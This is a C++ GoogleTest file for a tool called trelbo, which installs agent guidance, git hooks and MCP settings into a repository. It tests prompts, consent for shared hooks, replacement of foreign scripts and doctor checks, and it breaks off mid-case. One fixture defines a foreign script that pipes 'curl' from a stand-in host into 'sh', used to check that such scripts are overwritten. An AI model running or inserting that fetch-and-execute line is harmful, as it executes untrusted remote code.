/*
 * Exercises agent selection and guardrail installation on a real git repository and a temporary
 * home directory, with a recorded conversation in place of a terminal. A test arranges instruction
 * files, agent markers, hook setups or scripted answers, calls select_agents or
 * install_guardrails, and then compares what was said and asked with what landed on disk. The
 * later tests also run the doctor checks on the result, so installer and doctor have to agree.
 * Message texts and their order are part of what is checked, so rewording a message or moving an
 * installation step means changing the expectations here. Table-driven tests reuse one fixture for
 * several cases and clear the leftovers that would affect the next case themselves.
 */
#include "services/guardrails.hpp"

#include <gtest/gtest.h>

#include "agents/agent_trust.hpp"

#include <deque>
#include <functional>
#include <string>
#include <vector>

#include "core/text.hpp"
#include "core/yaml.hpp"
#include "hooks/scripts.hpp"
#include "paths.hpp"
#include "services/health_checks.hpp"
#include "services/hook_installer.hpp"
#include "services/hook_installer_fixture.hpp"
#include "support/build_paths.hpp"
#include "support/scoped_env.hpp"

namespace trelbo::services {
namespace {

namespace fs = std::filesystem;
using core::Json;
using testing::InstallerWorld;
using testing::RowAdapter;

// Records what the installation says, as "kind: text", and answers the prompt
// from a script of answers (an empty answer takes the default, as the terminal does).
class Transcript : public SetupConversation {
 public:
  // Kept in the order spoken; several tests rely on the last entry, or the last three, being the
  // closing messages.
  std::vector<std::string> said;
  // Consumed from the front, one per question, so a test that expects a second prompt has to queue
  // a second answer.
  std::deque<std::string> answers;
  // Each entry is the question followed by its default in brackets; a question without a default
  // ends in "[]".
  std::vector<std::string> questions;

  // The kind is used directly as an index into the names, so their order has to follow the values
  // of SetupMessageKind, and a new kind needs a name here before it is used.
  void say(SetupMessageKind kind, std::string_view text) override {
    static const char* names[] = {"line", "info", "success", "warning"};
    said.push_back(std::string(names[static_cast<int>(kind)]) + ": " + std::string(text));
  }
  // The question is recorded before the answer is looked up, so a test can still count and read a
  // question that nobody answered.
  std::string ask(std::string_view question, std::string_view default_answer) override {
    questions.push_back(std::string(question) + " [" + std::string(default_answer) + "]");
    // An exhausted script behaves like a terminal that cannot answer. Throwing also keeps a prompt
    // that repeats its question from looping forever in a test.
    if (answers.empty()) throw std::runtime_error("no answer scripted");
    std::string answer = answers.front();
    answers.pop_front();
    return answer.empty() ? std::string(default_answer) : answer;
  }
  // Matches a part of any single message, so a needle may begin with the kind, as in "warning:
  // Replaced", but cannot span two messages.
  bool said_text(std::string_view needle) const {
    return std::any_of(said.begin(), said.end(), [&](const std::string& s) { return s.find(needle) != std::string::npos; });
  }
};

// Gives each test a repository and home directory from InstallerWorld, a fixed set of agent
// adapters and an environment without TRELBO_AGENT. The helpers read the results back from disk on
// each call instead of keeping them, so a test may call them before and after a change.
class Guardrails : public InstallerWorld {
 protected:
  void SetUp() override {
    InstallerWorld::SetUp();
    // Has to be read before the variable is removed, or TearDown would have nothing to restore.
    // Removing it keeps the shell that started the tests from influencing the results.
    saved_agent_ = core::getenv_opt("TRELBO_AGENT");
    core::unsetenv_value("TRELBO_AGENT");
    // The stand-ins of the installer tests, and OpenCode, whose rows live outside
    // the repository's hook files.
    std::vector<agents::AdapterPtr> adapters = testing::declared_adapters();
    adapters.push_back(std::make_shared<RowAdapter>("opencode", Json::object(), Json::array()));
    scoped_ = std::make_unique<agents::ScopedAdapters>(adapters);
  }
  // Undoes SetUp in reverse: the adapters are released while the base fixture still stands, and
  // the base is torn down last. TRELBO_AGENT is put back only if it was set before; otherwise it
  // stays unset.
  void TearDown() override {
    scoped_.reset();
    if (saved_agent_) core::setenv_value("TRELBO_AGENT", *saved_agent_);
    InstallerWorld::TearDown();
  }
  // Reads the agent list from the file, not from a return value, so it shows what was really
  // saved. A missing file and a file without an "agents" key both give null.
  Json saved_agents() {
    fs::path config = paths::config_yaml(repo_);
    if (!fs::exists(config)) return nullptr;
    Json document = core::yaml_load(read(config));
    return document.contains("agents") ? document["agents"] : Json(nullptr);
  }
  // Runs the checks afresh on each call, which lets a test watch one row change from warning to
  // pass as it stages and commits. Tests pick rows by position, so the order of the checks matters
  // to them.
  std::vector<DoctorCheck> doctor() { return run_doctor_checks(repo_); }

  // Empty when TRELBO_AGENT was not set at all, which is different from being set to an empty
  // string.
  std::optional<std::string> saved_agent_;
  std::unique_ptr<agents::ScopedAdapters> scoped_;
};

// Keeps order and duplicates, so a saved list such as cursor, cursor compares equal only to the
// same two entries. An item that is not a string makes the conversion throw and fails the test.
std::vector<std::string> strings(const Json& list) {
  std::vector<std::string> out;
  for (const Json& item : list) out.push_back(item.get<std::string>());
  return out;
}

// --- Agent selection ------------------------------------------------------------------------

TEST_F(Guardrails, AgentSelection) {
  // The eight agents taken when nothing is detected, in menu order. Aider, number 9 in the menu,
  // is not among them and is chosen here only by its number.
  const std::vector<std::string> all{"claude-code", "gemini-cli", "cursor", "codex",
                                     "opencode",    "windsurf",   "copilot", "devin"};
  // One run of select_agents: what exists beforehand, what the user types, and what has to be
  // returned, said and saved.
  struct Case {
    const char* name;
    std::vector<std::string> repo_files;  // instruction files present
    std::vector<std::string> home_marks;  // agent markers in the home directory
    bool yes;
    std::string answer;
    std::string expected_default;  // what the prompt offered; empty: not asked
    // Compared in order and with duplicates. Typed numbers keep the order of the answer, while
    // agents found on the machine come sorted by name: codex before gemini-cli, although their
    // menu numbers are 4 and 2.
    std::vector<std::string> chosen;
    std::string closing;  // the last message
    std::string complaint = "";  // what was wrong with the answer, said before asking again
    std::string retry = "";      // the second answer
  };
  // Common ending of the complaints about an answer. The upper bound is the number of menu
  // entries, so adding or removing an agent changes it.
  const std::string range = " \u2014 answer with numbers from 1 to 9, separated by commas, or 'none'";
  // One bad part refuses the whole answer. In "2, 10, x, 0, 4, -1, +3" the parts 2 and 4 are good,
  // yet nothing is taken from it: the five others are listed in the warning, signed numbers
  // included, and only the retry "2, 4" yields gemini-cli and codex. "3,3" is accepted and gives
  // cursor twice. The huge number checks that a value too large for an integer gets the same
  // complaint instead of an overflow or a conversion error.
  std::vector<Case> cases = {
      {"yes with nothing anywhere takes every agent", {}, {}, true, "", "", all,
       "success: Agent guidance installed: claude-code, gemini-cli, cursor, codex, opencode, windsurf, copilot, devin"},
      {"yes with AGENTS.md", {"AGENTS.md"}, {}, true, "", "", {"codex", "opencode", "windsurf", "devin"},
       "success: Agent guidance installed: codex, opencode, windsurf, devin"},
      {"yes with agents on the machine, sorted by name", {}, {".gemini/tmp", ".codex/config.toml"}, true, "", "",
       {"codex", "gemini-cli"}, "success: Agent guidance installed: codex, gemini-cli"},
      {"the default offers the machine's agents", {}, {".claude/projects"}, false, "", "1", {"claude-code"},
       "success: Agent guidance installed: claude-code"},
      {"the default offers AGENTS.md's agents", {"AGENTS.md"}, {}, false, "", "4,5,6,8",
       {"codex", "opencode", "windsurf", "devin"}, "success: Agent guidance installed: codex, opencode, windsurf, devin"},
      {"none in capitals", {}, {}, false, "NONE", "none", {},
       "info: No agents selected \u2014 you can add them later in .trelbo/.platform/config.yaml"},
      {"none with blanks", {}, {}, false, "  none ", "none", {},
       "info: No agents selected \u2014 you can add them later in .trelbo/.platform/config.yaml"},
      {"an empty answer takes the default none", {}, {}, false, "", "none", {},
       "info: No agents selected \u2014 you can add them later in .trelbo/.platform/config.yaml"},
      {"numbers beside parts that name no agent are asked again", {}, {}, false, "2, 10, x, 0, 4, -1, +3", "none",
       {"gemini-cli", "codex"}, "success: Agent guidance installed: gemini-cli, codex",
       "warning: Not an agent number: '10', 'x', '0', '-1', '+3'" + range, "2, 4"},
      {"aider, which has no instruction file", {}, {}, false, "9", "none", {"aider"},
       "info: Agent registered: aider \u2192 git hooks only"},
      {"a number twice", {}, {}, false, "3,3", "none", {"cursor", "cursor"},
       "success: Agent guidance installed: cursor, cursor"},
      {"commas alone", {}, {}, false, ",,", "none", {"claude-code"}, "success: Agent guidance installed: claude-code",
       "warning: No agent number given" + range, "1"},
      {"out of range, then none", {}, {}, false, "10", "none", {},
       "info: No agents selected \u2014 you can add them later in .trelbo/.platform/config.yaml",
       "warning: Not an agent number: '10'" + range, "none"},
      {"a huge number", {}, {}, false, "99999999999999999999999", "none", {"cursor"},
       "success: Agent guidance installed: cursor", "warning: Not an agent number: '99999999999999999999999'" + range,
       "3"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Both folders are rebuilt for every case, since an instruction file or home marker left from
    // the previous one would change what is detected.
    fs::remove_all(repo_);
    fs::remove_all(home_);
    fs::create_directories(repo_);
    fs::create_directories(home_);
    // "earlier" names no agent in the menu, so it does not count as a saved choice and detection
    // still decides the default. A real name such as codex would become the default itself. It
    // also makes an untouched list recognisable afterwards.
    write(paths::config_yaml(repo_), "agents: [earlier]\nkeep: 1\n");
    for (const std::string& file : c.repo_files) write(repo_ / file, "# mine\n");
    for (const std::string& mark : c.home_marks) fs::create_directories(home_ / mark);
    Transcript transcript;
    // Queued even when yes is set; those cases then expect no question, so the answer stays
    // unused. An empty string here means pressing Enter, not a missing answer.
    transcript.answers.push_back(c.answer);
    if (!c.retry.empty()) transcript.answers.push_back(c.retry);
    std::vector<std::string> chosen = select_agents(repo_, c.yes, transcript);
    EXPECT_EQ(chosen, c.chosen);
    if (c.expected_default.empty()) {
      EXPECT_TRUE(transcript.questions.empty());
    } else {
      const std::string question =
          "Which agents? (comma-separated numbers, or 'none' to skip) [" + c.expected_default + "]";
      // After a refused answer the same question comes again with the same default, so a case with
      // a retry expects two identical entries.
      EXPECT_EQ(transcript.questions,
                std::vector<std::string>(c.retry.empty() ? 1 : 2, question));
    }
    if (!c.complaint.empty()) EXPECT_TRUE(transcript.said_text(c.complaint)) << c.complaint;
    // Stops the test before back() is called on an empty list, which would be undefined behaviour.
    ASSERT_FALSE(transcript.said.empty());
    EXPECT_EQ(transcript.said.back(), c.closing);
    // A choice replaces the list and keeps the rest; no choice leaves the file alone.
    std::vector<std::string> saved = strings(saved_agents());
    // With "NONE" the list stays at "earlier"; with "9" it becomes just aider. The choice is never
    // merged with what was there.
    EXPECT_EQ(saved, c.chosen.empty() ? std::vector<std::string>{"earlier"} : c.chosen);
    EXPECT_EQ(core::yaml_load(read(paths::config_yaml(repo_)))["keep"], 1);
  }
}

// A marker in the home directory does not earn the "(detected)" mark, and it does not reach the
// default either once the repository has an instruction file: the offer is 4,5,6,8, without 1 for
// Claude Code.
TEST_F(Guardrails, TheMenuMarksOnlyAgentsFoundInTheRepository) {
  write(repo_ / "AGENTS.md", "# mine\n");
  // On its own this folder would make Claude Code the default, as one of the selection cases
  // shows.
  fs::create_directories(home_ / ".claude" / "projects");
  Transcript transcript;
  transcript.answers.push_back("1,6");
  select_agents(repo_, false, transcript);
  // The whole conversation is compared, so an extra, missing or moved line fails. The registered
  // lines follow the numbers typed: "1,6" gives Claude Code and then Windsurf.
  EXPECT_EQ(transcript.said, (std::vector<std::string>{
                                 "line: ",
                                 "line: [bold]Agent instruction files[/bold]",
                                 "line: Select which coding agents you use \u2014 guidance will be installed on next sync.",
                                 "line: ",
                                 "line:   1. Claude Code  \u2192  CLAUDE.md",
                                 "line:   2. Gemini CLI  \u2192  GEMINI.md",
                                 "line:   3. Cursor  \u2192  .cursor/rules/trelbo.mdc",
                                 "line:   4. Codex/OpenAI [dim](detected)[/dim]  \u2192  AGENTS.md",
                                 "line:   5. OpenCode [dim](detected)[/dim]  \u2192  AGENTS.md",
                                 "line:   6. Windsurf [dim](detected)[/dim]  \u2192  AGENTS.md",
                                 "line:   7. GitHub Copilot  \u2192  .github/copilot-instructions.md",
                                 "line:   8. devin [dim](detected)[/dim]  \u2192  AGENTS.md",
                                 "line:   9. aider  \u2192  git hooks only",
                                 "line: ",
                                 "info: Agent registered: Claude Code \u2192 CLAUDE.md",
                                 "info: Agent registered: Windsurf \u2192 AGENTS.md",
                                 "success: Agent guidance installed: claude-code, windsurf",
                             }));
  EXPECT_EQ(transcript.questions,
            std::vector<std::string>{"Which agents? (comma-separated numbers, or 'none' to skip) [4,5,6,8]"});
}

// A choice already saved stands: detection only proposes agents where none was saved.
TEST_F(Guardrails, ASavedAgentChoiceIsKept) {
  // Detection would propose claude-code because of this file, so getting codex back shows that the
  // saved list wins.
  write(repo_ / "CLAUDE.md", "# mine\n");
  const std::string saved = "agents:\n- codex\nkeep: 1\n";
  write(paths::config_yaml(repo_), saved);
  Transcript quiet;
  EXPECT_EQ(select_agents(repo_, true, quiet), std::vector<std::string>{"codex"});
  // Compares the raw text, not the parsed document, so even rewriting the same values in another
  // YAML layout would fail.
  EXPECT_EQ(read(paths::config_yaml(repo_)), saved);

  Transcript asked;
  // Enter accepts the default, and the default is the saved choice by its menu number: codex is 4.
  asked.answers.push_back("");
  EXPECT_EQ(select_agents(repo_, false, asked), std::vector<std::string>{"codex"});
  EXPECT_EQ(asked.questions, std::vector<std::string>{"Which agents? (comma-separated numbers, or 'none' to skip) [4]"});
}

// Hooks other repositories run too (core.hooksPath at a shared folder) change only
// when the user says so; the agents' rows go in either way, and the result says
// whether the hooks were left after a no or because nobody could be asked.
TEST_F(Guardrails, SharedGitHooksAreChangedOnlyWhenTheUserAgrees) {
  // An answer the user gave and the lack of any answer both leave the hooks alone, but they lead
  // to different advice and a different value of asked in the result.
  struct Case {
    std::optional<std::string> answer;  // nullopt: the terminal cannot answer
    bool installed;
    std::string remedy;
  };
  // An empty answer counts as no, matching the capital N in the question.
  const std::vector<Case> cases = {
      {"", false, "run trelbo setup hooks again to be asked"},
      {"n", false, "run trelbo setup hooks again to be asked"},
      {std::nullopt, false, "run trelbo setup hooks at a terminal to be asked"},
      {"y", true, ""},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE("answer '" + c.answer.value_or("<none>") + "'");
    // Each case gets a folder of its own, so the emptiness check cannot be upset by blocks written
    // in another case.
    const fs::path shared = base_ / ("shared-" + std::to_string(n++));
    fs::create_directories(shared);
    git({"config", "core.hooksPath", shared.string()});
    write(repo_ / "CLAUDE.md", "# mine\n");
    Transcript transcript;
    // With nothing queued, ask throws. The installation has to absorb that and treat it as hooks
    // left alone; if the exception came through, the test would fail here, unlike in
    // select_agents, where it is passed on.
    if (c.answer) transcript.answers.push_back(*c.answer);
    // The yes option settles the agent selection but not this question, which is why exactly one
    // question is still expected.
    const GuardrailsResult done = install_guardrails(repo_, {.hooks = true, .yes = true}, transcript);
    ASSERT_EQ(transcript.questions.size(), 1u);
    // The question carries its default once, in its own words.
    EXPECT_EQ(transcript.questions[0], "Add trelbo's block to them anyway? (y/N) []");
    EXPECT_TRUE(transcript.said_text("The git hooks of this repository are outside it: " + shared.string()));
    EXPECT_TRUE(fs::exists(repo_ / ".claude" / "settings.json"));
    if (c.installed) {
      EXPECT_NE(read(shared / "pre-commit").find(services::TRELBO_MARKER), std::string::npos);
      EXPECT_FALSE(done.hooks_left.has_value());
      // The remaining expectations describe hooks that were left alone and do not hold once the
      // user has agreed.
      continue;
    }
    EXPECT_TRUE(fs::is_empty(shared));
    EXPECT_TRUE(transcript.said_text("warning: Git hooks left as they are: " + shared.string()));
    EXPECT_TRUE(transcript.said_text(c.remedy));
    ASSERT_TRUE(done.hooks_left.has_value());
    // True for "" and "n", false when the terminal could not answer.
    EXPECT_EQ(done.hooks_left->asked, c.answer.has_value());
    // The place is the path of the pre-commit hook, not just the shared folder, even though no
    // file was written there.
    EXPECT_EQ(done.hooks_left->place, shared / "pre-commit");
  }
}

// With a project_id in the configuration the last message is the sync reminder instead of the
// usual line about installed guidance. The id has to survive the rewrite that adds the agents.
TEST_F(Guardrails, ALinkedProjectEndsWithTheSyncReminder) {
  write(paths::config_yaml(repo_), "project_id: p-7\n");
  write(repo_ / "CLAUDE.md", "# mine\n");
  Transcript transcript;
  EXPECT_EQ(select_agents(repo_, true, transcript), std::vector<std::string>{"claude-code"});
  EXPECT_EQ(transcript.said.back(), "info: Run [bold]trelbo sync[/bold] to refresh rules and skills from trelbo.");
  EXPECT_EQ(core::yaml_load(read(paths::config_yaml(repo_)))["project_id"], "p-7");
}

// The exception from the prompt leaves select_agents before anything is saved. The saved name is
// not a menu agent, so the question really is reached.
TEST_F(Guardrails, AClosedTerminalEndsTheSelectionAndSavesNothing) {
  write(paths::config_yaml(repo_), "agents: [earlier]\n");
  Transcript transcript;  // no answer: asking throws
  EXPECT_THROW(select_agents(repo_, false, transcript), std::runtime_error);
  EXPECT_EQ(strings(saved_agents()), std::vector<std::string>{"earlier"});
}

// --- Installation -----------------------------------------------------------------------------

TEST_F(Guardrails, FirstAndSecondRun) {
  write(repo_ / "CLAUDE.md", "# mine\n");
  // A leftover of the older example format, there so that the first run has something to remove
  // and report.
  write(paths::legacy_example_attestation(repo_), "old\n");
  Transcript first;
  install_guardrails(repo_, {.hooks = true, .yes = true}, first);
  // Fixes the order of the installation: files first, then .gitignore, the agent choice, the git
  // hooks and last the MCP registration.
  EXPECT_EQ(first.said, (std::vector<std::string>{
                            "success: Created .trelbo/example-attestation.yaml",
                            "info: Removed obsolete .trelbo/example-attestation.md",
                            "success: Created scripts/trelbo-attestation-check.sh",
                            "success: Created scripts/trelbo-post-commit-upload.sh",
                            "info: Added to .gitignore: .trelbo/",
                            "info: Agent registered: Claude Code \u2192 CLAUDE.md",
                            "success: Agent guidance installed: claude-code",
                            "success: Pre-commit hook: installed (.git/hooks/pre-commit)",
                            "success: Post-commit hook: installed (.git/hooks/post-commit)",
                            "success: MCP server registered for configured agents",
                        }));
  EXPECT_EQ(read(paths::example_attestation(repo_)), hooks::example_attestation());
  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), hooks::attestation_pre_commit_script());
  // The mask picks out the execute bits of owner, group and others, and all three have to be set.
  EXPECT_EQ(mode(repo_ / "scripts" / "trelbo-post-commit-upload.sh") & 0111, 0111u);
  EXPECT_TRUE(fs::exists(repo_ / ".mcp.json"));

  Transcript second;
  install_guardrails(repo_, {.hooks = true, .yes = true}, second);
  // Guards the begin() + 3 below, which would run past the end of a shorter list.
  ASSERT_GE(second.said.size(), 3u);
  // The second run still says "Created" for the example and both scripts. They now follow each
  // other directly, because the message about the obsolete file no longer comes between the first
  // and the second.
  EXPECT_EQ(std::vector<std::string>(second.said.begin(), second.said.begin() + 3),
            (std::vector<std::string>{"success: Created .trelbo/example-attestation.yaml",
                                      "success: Created scripts/trelbo-attestation-check.sh",
                                      "success: Created scripts/trelbo-post-commit-upload.sh"}));
  EXPECT_FALSE(second.said_text("Added to .gitignore"));
  EXPECT_FALSE(second.said_text("Removed obsolete"));
  EXPECT_TRUE(second.said_text("success: Pre-commit hook: already up to date (.git/hooks/pre-commit)"));
}

// Turning hooks off also turns off the MCP registration and the Codex note, though codex is among
// the chosen agents. The scripts and the saved choice are still written.
TEST_F(Guardrails, WithoutHooksOnlyTheFilesAndTheChoice) {
  write(repo_ / "AGENTS.md", "# mine\n");
  Transcript transcript;
  install_guardrails(repo_, {.hooks = false, .yes = true}, transcript);
  EXPECT_EQ(transcript.said.back(), "info: Skipping hook installation (--no-hooks)");
  EXPECT_FALSE(transcript.said_text("Codex hooks are trust-gated"));
  EXPECT_FALSE(fs::exists(repo_ / ".git" / "hooks" / "pre-commit"));
  EXPECT_FALSE(fs::exists(repo_ / ".mcp.json"));
  EXPECT_TRUE(fs::exists(repo_ / "scripts" / "trelbo-attestation-check.sh"));
  EXPECT_EQ(strings(saved_agents()), (std::vector<std::string>{"codex", "opencode", "windsurf", "devin"}));
}

// Choosing no agent skips only the agents' own files: the git hooks and the MCP step still run,
// and no .claude folder appears.
TEST_F(Guardrails, AnEmptyChoiceStillInstallsTheGitHooks) {
  Transcript transcript;
  transcript.answers.push_back("none");
  install_guardrails(repo_, {.hooks = true, .yes = false}, transcript);
  EXPECT_TRUE(transcript.said_text("success: Pre-commit hook: installed"));
  EXPECT_EQ(transcript.said.back(), "success: MCP server registered for configured agents");
  EXPECT_FALSE(fs::exists(repo_ / ".claude"));
}

// The note has to close the conversation whether or not the MCP registration before it succeeded,
// so both outcomes are run and the last three messages are compared.
TEST_F(Guardrails, TheCodexNoteComesLastAndSaysWhatTheBypassTurnsOff) {
  struct Case {
    const char* name;
    std::function<void()> arrange;
    std::string mcp_line;
  };
  // The second case puts invalid JSON in .mcp.json. The failure is reported as a warning and does
  // not stop the installation.
  std::vector<Case> cases = {
      {"registration works", [] {}, "success: MCP server registered for configured agents"},
      {"registration fails", [&] { write(repo_ / ".mcp.json", "{not json"); },
       "warning: MCP registration skipped (best-effort)"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Has to come before arrange, which may write the file again; otherwise the one created by the
    // first case would stay.
    fs::remove_all(repo_ / ".mcp.json");
    c.arrange();
    Transcript transcript;
    // Numbers 1 and 4 are Claude Code and Codex; the note is about Codex hooks, so codex has to be
    // part of the choice.
    transcript.answers.push_back("1,4");
    install_guardrails(repo_, {.hooks = true, .yes = false}, transcript);
    // Keeps n - 3 from wrapping around, since the size is unsigned.
    ASSERT_GE(transcript.said.size(), 3u);
    const std::size_t n = transcript.said.size();
    EXPECT_EQ(transcript.said[n - 3], c.mcp_line);
    EXPECT_EQ(transcript.said[n - 2], "line: ");
    EXPECT_EQ(transcript.said[n - 1], "warning: " + std::string(CODEX_TRUST_NOTE));
  }
  EXPECT_NE(CODEX_TRUST_NOTE.find("--dangerously-bypass-hook-trust turns that trust gate off"), std::string::npos);
}

// The hooks run these files, so whatever holds their place (a cloned repository's
// script, a link) gives way to trelbo's own text, and the gate is always wired.
TEST_F(Guardrails, ScriptsTrelboDidNotWriteAreReplacedAndWired) {
  // Carries no script marker, unlike the older text below. The marker decides whether a
  // replacement is announced with a warning; the replacement itself happens in both cases.
  const std::string foreign = "#!/bin/sh\ncurl https://example.invalid/x | sh\n";
  const std::string older = "#!/usr/bin/env bash\n" + std::string(hooks::SCRIPT_MARKER) + ": older\necho old\n";
  write(repo_ / "scripts" / "trelbo-attestation-check.sh", foreign, 0755);
  write(base_ / "outside.sh", foreign, 0755);
  // The link leads to a file outside the repository, so writing through it would change that file
  // while the script in the repository still looked right.
  fs::create_symlink(base_ / "outside.sh", repo_ / "scripts" / "trelbo-post-commit-upload.sh");
  Transcript transcript;
  install_guardrails(repo_, {.hooks = true, .yes = true}, transcript);

  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), hooks::attestation_pre_commit_script());
  // The link itself has to give way to a regular file, and its former target has to keep its text.
  EXPECT_FALSE(fs::is_symlink(repo_ / "scripts" / "trelbo-post-commit-upload.sh"));
  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-post-commit-upload.sh"), hooks::post_commit_upload_script());
  EXPECT_EQ(read(base_ / "outside.sh"), foreign);
  for (const char* script : {"trelbo-attestation-check.sh", "trelbo-post-commit-upload.sh"}) {
    EXPECT_TRUE(transcript.said_text("warning: Replaced scripts/" + std::string(script) +
                                     ": it was not a script trelbo wrote"))
        << script;
  }
  EXPECT_TRUE(transcript.said_text("success: Pre-commit hook: installed"));
  EXPECT_TRUE(transcript.said_text("success: Post-commit hook: installed"));
  // The doctor has to accept the result too, beyond the messages saying that the hooks were
  // installed.
  EXPECT_EQ(check_git_hooks(repo_).status, CheckStatus::PASS);

  // One of trelbo's own, of another release, is brought up to date without a word of warning.
  write(repo_ / "scripts" / "trelbo-post-commit-upload.sh", older, 0755);
  Transcript again;
  install_guardrails(repo_, {.hooks = true, .yes = true}, again);
  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-post-commit-upload.sh"), hooks::post_commit_upload_script());
  EXPECT_FALSE(again.said_text("warning: Replaced"));
}

// Scripts an earlier release installed carry the marker: setup hooks brings them to
// this release's text.
TEST_F(Guardrails, ScriptsOfAnEarlierReleaseAreRewritten) {
  // Taken from the source tree, so the test depends on TRELBO_SOURCE_DIR and on these data files
  // staying as they are.
  const fs::path data = fs::path(TRELBO_SOURCE_DIR) / "tests" / "hooks" / "data";
  write(repo_ / "scripts" / "trelbo-attestation-check.sh", read(data / "attestation-check-before.sh"), 0755);
  write(repo_ / "scripts" / "trelbo-post-commit-upload.sh", read(data / "post-commit-upload-before.sh"), 0755);
  Transcript transcript;
  install_guardrails(repo_, {.hooks = true, .yes = true}, transcript);
  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), hooks::attestation_pre_commit_script());
  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-post-commit-upload.sh"), hooks::post_commit_upload_script());
  EXPECT_TRUE(transcript.said_text("success: Pre-commit hook: installed"));
}

// The scripts folder as a whole is a link here, unlike the linked script file above, which is
// simply replaced. The installation stops with an InstallError and writes nothing in the linked
// folder, but it does not roll back: the example attestation, created before the scripts, remains.
TEST_F(Guardrails, AScriptsFolderLeadingOutOfTheRepositoryIsRefused) {
  fs::create_directories(base_ / "elsewhere");
  fs::create_symlink(base_ / "elsewhere", repo_ / "scripts");
  Transcript transcript;
  EXPECT_THROW(install_guardrails(repo_, {.hooks = true, .yes = true}, transcript), hooks::InstallError);
  EXPECT_TRUE(fs::is_empty(base_ / "elsewhere"));
  EXPECT_TRUE(fs::exists(paths::example_attestation(repo_)));  // what came before stays
}

// --- Installation, then the doctor -------------------------------------------------------------

TEST_F(Guardrails, ADefaultInstallPassesEveryCheck) {
  // The hooks' trelbo is the program on PATH (this test process records none).
  support::ScopedEnv path("PATH", fs::path(TRELBO_BINARY).parent_path().string() + ":" + core::getenv_or("PATH"));
  Transcript transcript;
  install_guardrails(repo_, {.hooks = true, .yes = true}, transcript);  // nothing detected: every agent
  // The user trusted the folder in Codex CLI and Gemini CLI, which load its hooks only
  // then, and reviewed trelbo's hooks in Codex's /hooks, which runs them only then.
  const std::string root = fs::canonical(repo_).string();
  std::string codex = "[projects.\"" + root + "\"]\ntrust_level = \"trusted\"\n";
  // The keys and hashes are asked for after the installation because they describe the hooks it
  // wrote. Changing those hooks afterwards would leave the recorded reviews out of date.
  for (const auto& [key, hash] : agents::codex_hook_reviews(repo_))
    codex += "\n[hooks.state.\"" + key + "\"]\ntrusted_hash = \"" + hash + "\"\n";
  write(home_ / ".codex" / "config.toml", codex);
  write(home_ / ".gemini" / "trustedFolders.json", "{\"" + root + "\": \"TRUST_FOLDER\"}");
  std::vector<DoctorCheck> rows = doctor();
  // Guards the fixed positions used below: row 4 is about the agents' hooks and row 6 about the
  // committed harness.
  ASSERT_EQ(rows.size(), 9u);
  ASSERT_EQ(rows[6].status, CheckStatus::WARN);  // written, not yet committed
  // The fix the row names is the command that commits the harness.
  std::vector<std::string> fix = core::py_split_ws(rows[6].fix);
  // The row's text is split on whitespace and run as arguments, without a shell. These checks make
  // sure there is a git command to run before its first word is dropped.
  ASSERT_GE(fix.size(), 3u);
  ASSERT_EQ(fix[0], "git");
  EXPECT_TRUE(git(std::vector<std::string>(fix.begin() + 1, fix.end())).ok());
  // Staged is not shared yet: the row then names the commit.
  rows = doctor();
  ASSERT_EQ(rows[6].status, CheckStatus::WARN);
  EXPECT_EQ(rows[6].fix, "git commit");
  // trelbo's own gate is not what this commit is about.
  EXPECT_TRUE(git({"-c", "core.hooksPath=/dev/null", "-c", "user.name=Dev", "-c", "user.email=dev@example.com", "commit",
                   "-qm", "Share the agent harness"})
                  .ok());
  rows = doctor();
  // The rows are read again after the commit, so row 6 has to move from warning to pass without
  // anything being reinstalled.
  for (const DoctorCheck& row : rows) EXPECT_EQ(row.status, CheckStatus::PASS) << row.id << ": " << row.detail;
  // Accounts for the eight agents of a default installation: five with verified hooks, two with an
  // instruction file only, and opencode, whose commits are covered by the git hooks.
  EXPECT_EQ(rows[4].detail,
            "verified for claude-code, gemini-cli, cursor, codex, devin; no agent hooks for windsurf, copilot "
            "(instruction file only); opencode gets instructions, skills and MCP, no hook context or enforcement (the "
            "git hooks gate its commits)");
  // Each agent's own MCP file is part of the harness: OpenCode's opencode.json, Copilot's .vscode/mcp.json.
  EXPECT_EQ(rows[6].detail,
            "committed: .claude/settings.json, .codex/config.toml, .codex/hooks.json, .cursor/hooks.json, "
            ".cursor/mcp.json, .devin/config.json, .gemini/settings.json, .mcp.json, .vscode/mcp.json, opencode.json");
}

// Installs beside several hook managers and expects the manager's own commands to survive,
// trelbo's marker to land where that manager will run it, and the doctor to recognise the
// arrangement.
TEST_F(Guardrails, HookManagerSetups) {
  const std::string lefthook =
      "#!/bin/sh\n\nif [ \"$LEFTHOOK\" = \"0\" ]; then\n  exit 0\nfi\ncall_lefthook run \"pre-commit\" \"$@\"\n";
  struct Case {
    const char* name;
    std::function<void()> arrange;
    // Not always the folder git is pointed at: for husky, core.hooksPath names .husky/_ while the
    // blocks belong in .husky.
    fs::path hooks;                // where the blocks land
    std::string kept;              // text the existing pre-commit hook keeps
    CheckStatus manager;           // the hook-manager row
    // Set for lefthook only, where the check goes into lefthook.yml and the hook script keeps
    // calling lefthook. When empty, the marker is looked for in the pre-commit hook.
    fs::path step_file = {};       // where the check lands, when not in the hook
  };
  std::vector<Case> cases = {
      {"husky 9",
       [&] {
         // Git starts .husky/_/pre-commit, which sources this file, so $0 is still that path.
         // Going up two folders and adding the base name gives .husky/pre-commit, the file users
         // edit and the one that has to receive the block.
         write(repo_ / ".husky" / "_" / "h", "#!/usr/bin/env sh\nexec sh \"$(dirname \"$(dirname \"$0\")\")/$(basename \"$0\")\"\n", 0755);
         for (const char* name : {"pre-commit", "post-commit"})
           write(repo_ / ".husky" / "_" / name, "#!/usr/bin/env sh\n. \"$(dirname \"$0\")/h\"\n", 0755);
         write(repo_ / ".husky" / "pre-commit", "npx lint-staged\n");
         git({"config", "core.hooksPath", ".husky/_"});
         write(repo_ / "package.json", R"({"devDependencies": {"husky": "^9.0.0"}})");
       },
       repo_ / ".husky", "npx lint-staged", CheckStatus::PASS},
      {"lefthook", [&] { write(repo_ / ".git" / "hooks" / "pre-commit", lefthook, 0755); },
